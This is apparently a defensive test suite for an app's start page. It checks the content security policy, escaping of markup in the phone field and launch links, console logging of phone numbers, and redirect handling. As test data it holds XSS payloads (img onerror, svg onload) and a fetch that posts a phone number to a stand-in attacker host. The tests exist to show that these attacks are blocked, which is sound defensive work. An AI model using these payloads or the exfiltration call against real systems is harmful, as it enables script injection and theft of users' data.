/**
 * The page's own defences, in the built start page: its content policy
 * lets the package's inline scripts run by the build's nonce, its network
 * reach its own HTTPS hosts, and nothing run from injected attributes or
 * plain http; what the user types and what a launch link carries
 * never become markup; live builds keep the phone number off the console.
 */
import { readFileSync, writeFileSync } from "node:fs";
import { mkdtemp } from "node:fs/promises";
import { tmpdir } from "node:os";
import path from "node:path";
import { describe, expect, it } from "vitest";
import { builtWww, json, useBrowser, openShell } from "./harness.ts";
import type { FakeCordovaConfig, ServiceHandler, ShellBrowser, ShellPage } from "./harness.ts";
import { acceptWarning, typeNumber } from "./registration-kit.ts";

const PROFILES = ["live", "test", "national", "sim"] as const;
const www = builtWww;
const FORCED = "trevanix-modular-v3_1_4";
const INLINE_PACKAGE = '<div id="package-home">home</div><script>window.__packageRuns = (window.__packageRuns || 0) + 1;</script>';
const HOSTILE = '<img src=x onerror="window.__xss=(window.__xss||0)+1">';

interface BuildFile {
  readonly urls: { live: string; test: string; upload: string; chooser: { url: string }[] };
  /** The policy the page's first script sets (the page itself checks that it is this one, below). */
  readonly contentPolicy: string;
}

const buildFile = (profile: string): BuildFile => JSON.parse(readFileSync(path.join(www(profile), "build.json"), "utf8")) as BuildFile;

/** The directives of the start page's content policy, name → sources. */
function policyOf(profile: string): Map<string, string[]> {
  const text = buildFile(profile).contentPolicy;
  if (typeof text !== "string" || text === "") throw new Error(`${profile}: no content policy`);
  return new Map(text.split(";").map((part) => part.trim().split(/\s+/)).filter((words) => words[0] !== undefined && words[0] !== "").map(([name, ...sources]) => [name ?? "", sources]));
}

describe("the start page's content policy", () => {
  for (const profile of PROFILES) {
    it(`${profile}: the package may connect to any HTTPS host; plain http only to loopback, only in the simulator`, () => {
      const connect = policyOf(profile).get("connect-src") ?? [];
      // 'self' and the file plugin's schemes carry the blocking whole-file reads of the stored files.
      const loopback = profile === "sim" ? ["http://127.0.0.1:*", "http://localhost:*"] : [];
      expect([...connect].sort()).toEqual(["'self'", "https:", "filesystem:", "cdvfile:", ...loopback].sort());
    });

    it(`${profile}: the package's scripts may come from the service hosts this build uses, and no others are named`, () => {
      const build = buildFile(profile);
      const scripts = policyOf(profile).get("script-src") ?? [];
      const hosts = scripts.filter((source) => /^https?:\/\//.test(source));
      const origin = (url: string): string => new URL(url).origin;
      if (profile === "live" || profile === "national") {
        expect(hosts.sort()).toEqual([...new Set([origin(build.urls.live), origin(build.urls.upload)])].sort());
        // A live build never talks to the test or developer servers: the policy names none of them.
        const policyText = build.contentPolicy;
        for (const url of [build.urls.test, ...build.urls.chooser.slice(0, -1).map((entry) => entry.url)]) expect(policyText).not.toContain(origin(url));
      } else {
        for (const url of [build.urls.live, build.urls.test, ...build.urls.chooser.map((entry) => entry.url)]) expect(hosts).toContain(origin(url));
      }
    });

    it(`${profile}: the package's stylesheets, images and fonts may come from the hosts its scripts may, and its styles from no others`, () => {
      const policy = policyOf(profile);
      const hosts = (policy.get("script-src") ?? []).filter((source) => /^https?:\/\//.test(source) || source === "'self'");
      const named = (directive: string): string[] => (policy.get(directive) ?? []).filter((source) => /^https?:\/\//.test(source) || source === "'self'");
      expect(named("style-src").sort()).toEqual([...hosts].sort());
      expect(named("font-src").sort()).toEqual([...hosts].sort());
      expect(policy.get("img-src")).toEqual(expect.arrayContaining(hosts));
      expect(policy.get("style-src")).not.toContain("https:");
      expect(policy.get("font-src")).not.toContain("https:");
    });

    it(`${profile}: only the page's own files come before the policy, which its first inline script sets in the head`, () => {
      const html = readFileSync(path.join(www(profile), "index.html"), "utf8");
      const head = html.slice(0, html.indexOf("</head>")).replace(/<!--[\s\S]*?-->/g, "");
      // No policy element in the page itself: one there would hold back the fetches of the scripts above it.
      expect(html).not.toContain("http-equiv");
      const inline = [...head.matchAll(/<script(?![^>]*\ssrc=)([^>]*)>([\s\S]*?)<\/script>/g)];
      expect(inline).toHaveLength(1);
      const [start] = inline;
      const nonce = (policyOf(profile).get("script-src") ?? []).find((source) => source.startsWith("'nonce-"));
      expect(start?.[1]).toBe(` nonce="${nonce?.slice(7, -1)}"`);
      expect(start?.[2]).toContain(JSON.stringify(buildFile(profile).contentPolicy));
      const before = head.slice(0, start?.index ?? 0);
      const tags = [...before.matchAll(/<(\w+)([^>]*)>/g)].map(([, name, attrs]) => ({ name: name ?? "", attrs: attrs ?? "" }));
      for (const tag of tags) {
        expect(["html", "head", "meta", "title", "link", "script"]).toContain(tag.name);
        const url = /(?:src|href)="([^"]*)"/.exec(tag.attrs)?.[1];
        if (tag.name === "script") expect(url).toBeDefined();
        // Relative to the page: nothing from another origin is fetched before the policy holds.
        if (url !== undefined) expect(url).toMatch(/^(?:\.\/)?[\w./-]+$/);
      }
    });

    it(`${profile}: inline scripts run only by the build's nonce, nothing is evaluated from text, no plugins, no base`, () => {
      const policy = policyOf(profile);
      const scripts = policy.get("script-src") ?? [];
      expect(scripts).toEqual(expect.arrayContaining([expect.stringMatching(/^'nonce-[A-Za-z0-9+/]{24}'$/), "'strict-dynamic'", "'self'"]));
      expect(scripts).not.toContain("'unsafe-inline'");
      expect(scripts).not.toContain("'unsafe-eval'");
      expect(policy.get("object-src")).toEqual(["'none'"]);
      expect(policy.get("base-uri")).toEqual(["'self'"]);
    });
  }

  it("each build has a nonce of its own", () => {
    const nonces = PROFILES.map((profile) => (policyOf(profile).get("script-src") ?? []).find((source) => source.startsWith("'nonce-")));
    expect(new Set(nonces).size).toBe(PROFILES.length);
  });
});

let browser: ShellBrowser;
useBrowser((launched) => (browser = launched));

interface Opened {
  readonly shell: ShellPage;
  readonly console: string[];
  readonly alerts: string[];
  readonly violations: () => Promise<string[]>;
}

async function open(profile: string, fake: FakeCordovaConfig, install?: ServiceHandler): Promise<Opened> {
  const console: string[] = [];
  const shell = await openShell(browser, {
    www: www(profile),
    fake: { language: { value: "en" }, locale: { value: "en-US" }, autoAnswerDialogs: 1, ...fake },
    route: {
      "/index/upload-error-log": (route) => json(route, {}),
      "/index/request-install-package": install ?? ((route) => json(route, { isValid: false, errorCode: "inactive" })),
    },
    onConsole: (text) => void console.push(text),
  });
  await shell.page.evaluate(() => {
    const w = window as unknown as { __violations: string[] };
    w.__violations = [];
    document.addEventListener("securitypolicyviolation", (ev) => void w.__violations.push(`${ev.violatedDirective} ${ev.blockedURI}`));
  });
  return { shell, console, alerts: shell.nativeDialogs, violations: () => shell.page.evaluate(() => (window as unknown as { __violations: string[] }).__violations) };
}

const value = <T>(shell: ShellPage, expression: string): Promise<T> => shell.page.evaluate(expression) as Promise<T>;

describe("the policy in the page", () => {
  it("the stored package's inline script runs once", async () => {
    const { shell } = await open("live", { files: { "manifest.dat": JSON.stringify({ referenceName: FORCED }), "headerImage.dat": INLINE_PACKAGE } });
    await shell.page.waitForSelector("#header-image-container #package-home");
    await shell.page.waitForFunction(() => (window as unknown as { __packageRuns?: number }).__packageRuns === 1);
    expect(shell.errors).toEqual([]);
    await shell.close();
  });

  it("the package's own script cannot evaluate text: eval and new Function are refused, each a violation", async () => {
    // Asked from inside the page, by a script the shell runs as the package's.
    const probe = `<div id="package-home">home</div><script>
      window.__evaluated = [];
      window.__refusals = [];
      document.addEventListener("securitypolicyviolation", (ev) => window.__refusals.push(ev.violatedDirective + " " + ev.blockedURI));
      try { eval("1"); window.__evaluated.push("eval ran"); } catch (e) { window.__evaluated.push("eval: " + e.name); }
      try { new Function("return 1")(); window.__evaluated.push("Function ran"); } catch (e) { window.__evaluated.push("Function: " + e.name); }
    </script>`;
    const { shell } = await open("live", { files: { "manifest.dat": JSON.stringify({ referenceName: FORCED }), "headerImage.dat": probe } });
    await shell.page.waitForFunction(() => (window as unknown as { __evaluated?: string[] }).__evaluated?.length === 2);
    expect(await value(shell, "window.__evaluated")).toEqual(["eval: EvalError", "Function: EvalError"]);
    await expect.poll(() => value(shell, "window.__refusals")).toEqual(["script-src eval", "script-src eval"]);
    expect(shell.errors).toEqual([]);
    await shell.close();
  });

  it("the served package's inline script runs once", async () => {
    const { shell } = await open("live", { kv: { phoneNumber: "5551234567" } }, (route) => json(route, { isValid: true, headerImage: INLINE_PACKAGE }));
    await shell.page.waitForFunction(() => (window as unknown as { __packageRuns?: number }).__packageRuns === 1);
    expect(shell.errors).toEqual([]);
    await shell.close();
  });

  it("a plain-http connection is blocked before it leaves the page, and an injected inline handler never runs", async () => {
    const { shell, violations } = await open("live", {});
    await shell.page.waitForSelector("#install-container #warning-pane.visible");
    const outcome = await shell.page.evaluate(async () => {
      try {
        await fetch("http://collector.attacker.example/steal", { method: "POST", body: "phone=5551234567" });
        return "sent";
      } catch {
        return "blocked";
      }
    });
    expect(outcome).toBe("blocked");
    // Without 'unsafe-inline', markup that slipped into the page cannot run code through its attributes.
    await shell.page.evaluate((hostile) => void document.body.insertAdjacentHTML("beforeend", hostile), HOSTILE);
    await shell.page.waitForFunction(() => (window as unknown as { __violations: string[] }).__violations.length > 1);
    expect(await value(shell, "window.__xss")).toBeUndefined();
    expect(await violations()).toEqual([expect.stringMatching(/^connect-src http:\/\/collector\.attacker\.example/), expect.stringMatching(/^script-src-attr inline/)]);
    // Blocked by the policy, not by the test's own network guard.
    expect(shell.unrouted.filter((url) => url.includes("attacker"))).toEqual([]);
    await shell.close();
  });
});

describe("the policy the page's first script sets", () => {
  /** The built page with two inline scripts of its own after the policy: one without the nonce, one with it. */
  async function pageWithInlineScripts(profile: string): Promise<string> {
    const html = readFileSync(path.join(www(profile), "index.html"), "utf8");
    const nonce = (policyOf(profile).get("script-src") ?? []).find((source) => source.startsWith("'nonce-"))?.slice(7, -1) ?? "";
    // The checks run from a script of the page itself: the test driver's own code is not held to the page's policy.
    const probe = [
      "window.__withNonce = true;",
      'try { (0, eval)("1"); window.__evaluated = "ran"; } catch (error) { window.__evaluated = error.name; }',
      'var button = document.createElement("button"); button.setAttribute("onclick", "window.__handled = true");',
      'document.body.appendChild(button); button.click(); button.remove();',
    ].join("\n");
    // The refusals as the page itself hears of them: each engine words its console report its own way.
    const listen = 'window.__violations = []; document.addEventListener("securitypolicyviolation", function (ev) { __violations.push(ev.effectiveDirective + " " + ev.blockedURI); });';
    const extra = `<script nonce="${nonce}">${listen}</script><script>window.__withoutNonce = true;</script><script nonce="${nonce}">${probe}</script>`;
    const file = path.join(await mkdtemp(path.join(tmpdir(), "policy-page-")), "index.html");
    writeFileSync(file, html.replace("</body>", `${extra}</body>`));
    return file;
  }

  for (const profile of PROFILES) {
    it(`${profile}: is the page's one policy, in the head, and refuses an inline script without the nonce, eval and inline handlers`, async () => {
      const shell = await openShell(browser, {
        www: www(profile),
        files: { "/index.html": await pageWithInlineScripts(profile) },
        fake: { language: { value: "en" }, locale: { value: "en-US" } },
        route: { "/index/upload-error-log": (route) => json(route, {}) },
      });
      await shell.page.waitForSelector("#install-container #warning-pane.visible");
      const seen = await shell.page.evaluate(() => {
        const metas = Array.from(document.querySelectorAll('meta[http-equiv="Content-Security-Policy"]'));
        const w = window as unknown as { __withoutNonce?: boolean; __withNonce?: boolean; __evaluated?: string; __handled?: boolean; __violations?: string[] };
        return {
          metas: metas.map((m) => ({ inHead: m.parentElement === document.head, content: m.getAttribute("content") })),
          withoutNonce: w.__withoutNonce === true,
          withNonce: w.__withNonce === true,
          evaluated: w.__evaluated,
          handled: w.__handled === true ? "ran" : "blocked",
          violations: w.__violations ?? [],
        };
      });
      const { violations, ...rest } = seen;
      expect(rest).toEqual({ metas: [{ inHead: true, content: buildFile(profile).contentPolicy }], withoutNonce: false, withNonce: true, evaluated: "EvalError", handled: "blocked" });
      // The inline script, eval and the handler, each refused by the policy (WebKit names a handler's directive script-src).
      expect(violations).toEqual([expect.stringMatching(/^script-src(-elem)? inline$/), expect.stringMatching(/^script-src eval$/), expect.stringMatching(/^script-src(-attr)? inline$/)]);
      expect(shell.errors).toEqual([]);
      await shell.close();
    });
  }
});

describe("text from outside is never markup", () => {
  it("markup typed into the phone field and markup in the service's message stay text", async () => {
    const installs: string[] = [];
    const { shell } = await open("live", {}, (route, request) => {
      installs.push(request.postData() ?? "");
      return json(route, { isValid: false, errorCode: "message", errorMessage: HOSTILE });
    });
    await shell.page.waitForSelector("#install-container #warning-pane.visible");
    await acceptWarning(shell);
    await typeNumber(shell, HOSTILE);
    await shell.page.click("#register-pane-submit-button");
    await shell.page.waitForFunction(() => (window as unknown as { __fake: { dialogs: unknown[] } }).__fake.dialogs.length > 0, undefined, { timeout: 15_000 });
    await shell.settle(300);
    expect(await value(shell, "window.__xss ?? 0")).toBe(0);
    expect(await value(shell, 'document.querySelectorAll("img[src=x], [onerror]").length')).toBe(0);
    expect(installs).toHaveLength(1);
    // The service's message is shown as the text it is.
    expect(await value(shell, "window.__fake.dialogs.map((d) => d.message)")).toEqual([HOSTILE]);
    expect(shell.errors).toEqual([]);
    await shell.close();
  });

  const links = [
    `assist://host/register/${encodeURIComponent(HOSTILE)}`,
    `assist://host/${HOSTILE}/b`,
    `assist://host/index?q=${HOSTILE}#${HOSTILE}`,
    `assist://<svg onload="window.__xss=1">/reset`,
  ];
  for (const url of links) {
    it(`a launch link carrying markup is routed as text: ${url.slice(0, 48)}`, async () => {
      const { shell, alerts } = await open("live", { toolkit: { uriSchemeData: { url } } });
      await shell.page.waitForSelector("#install-container #warning-pane.visible");
      // And once more through an activation while the app runs.
      await shell.fake((fake, link) => fake.activate(link), url);
      await shell.settle(300);
      expect(await value(shell, "window.__xss ?? 0")).toBe(0);
      expect(await value(shell, 'document.querySelectorAll("[onerror], [onload]").length')).toBe(0);
      const handled = (await value<string[]>(shell, "Log._log.map((e) => String(e.text))")).filter((t) => t.startsWith('Executing controller "') || t === "Error setting route data");
      expect(handled).toHaveLength(2);
      const stored = await value<{ path: unknown }>(shell, "UriSchemeProcessor.schemeData");
      expect(Array.isArray(stored.path)).toBe(true);
      for (const alert of alerts) expect(typeof alert).toBe("string");
      expect(shell.errors).toEqual([]);
      await shell.close();
    });
  }
});

describe("the phone number on the console", () => {
  const rows = [
    { profile: "live", echoed: false },
    { profile: "national", echoed: false },
    { profile: "test", echoed: true },
  ] as const;
  for (const row of rows) {
    it(`${row.profile} build: ${row.echoed ? "printed" : "never printed"}, kept in the log buffer`, async () => {
      const { shell, console } = await open(row.profile, {});
      await shell.page.waitForSelector("#install-container #warning-pane.visible");
      await acceptWarning(shell);
      await typeNumber(shell, "5551234567");
      await shell.page.click("#register-pane-submit-button");
      await shell.page.waitForFunction(() => (window as unknown as { __fake: { dialogs: unknown[] } }).__fake.dialogs.length > 0, undefined, { timeout: 15_000 });
      // An error after the request prints the history, which holds the request's fields.
      await shell.page.evaluate(() => {
        const w = window as unknown as { PreRegistration: { logger: { error(v: unknown): void } } };
        w.PreRegistration.logger.error("after the request");
      });
      await shell.settle(300);
      const digits = console.join("\n").replace(/\D/g, "");
      expect(digits.includes("5551234567")).toBe(row.echoed);
      const buffer = await value<string>(shell, "JSON.stringify(Log._log)");
      expect(buffer.replace(/\D/g, "")).toContain("5551234567");
      expect(shell.errors).toEqual([]);
      await shell.close();
    });
  }
});

describe("redirects are never followed", () => {
  const targets = ["http://service.example/index/request-install-package", "https://elsewhere.example/index/request-install-package"];
  for (const target of targets) {
    it(`an answer redirecting to ${target.split("/index")[0] ?? target} inserts nothing and is not followed`, async () => {
      const { shell } = await open("live", { kv: { phoneNumber: "5551234567" } }, (route) =>
        route.fulfill({ status: 302, headers: { Location: target, "Access-Control-Allow-Origin": "*" }, body: "" }),
      );
      const followed: string[] = [];
      await shell.route((url) => url.href === target, (route) => {
        followed.push(route.request().url());
        return json(route, { isValid: true, headerImage: INLINE_PACKAGE });
      });
      await shell.page.waitForSelector("#install-container #warning-pane.visible", { timeout: 15_000 });
      expect(followed).toEqual([]);
      expect(await value(shell, 'document.getElementById("header-image-container").innerHTML')).toBe("");
      expect(await value(shell, "window.__packageRuns ?? 0")).toBe(0);
      expect(shell.errors).toEqual([]);
      await shell.close();
    });
  }
});
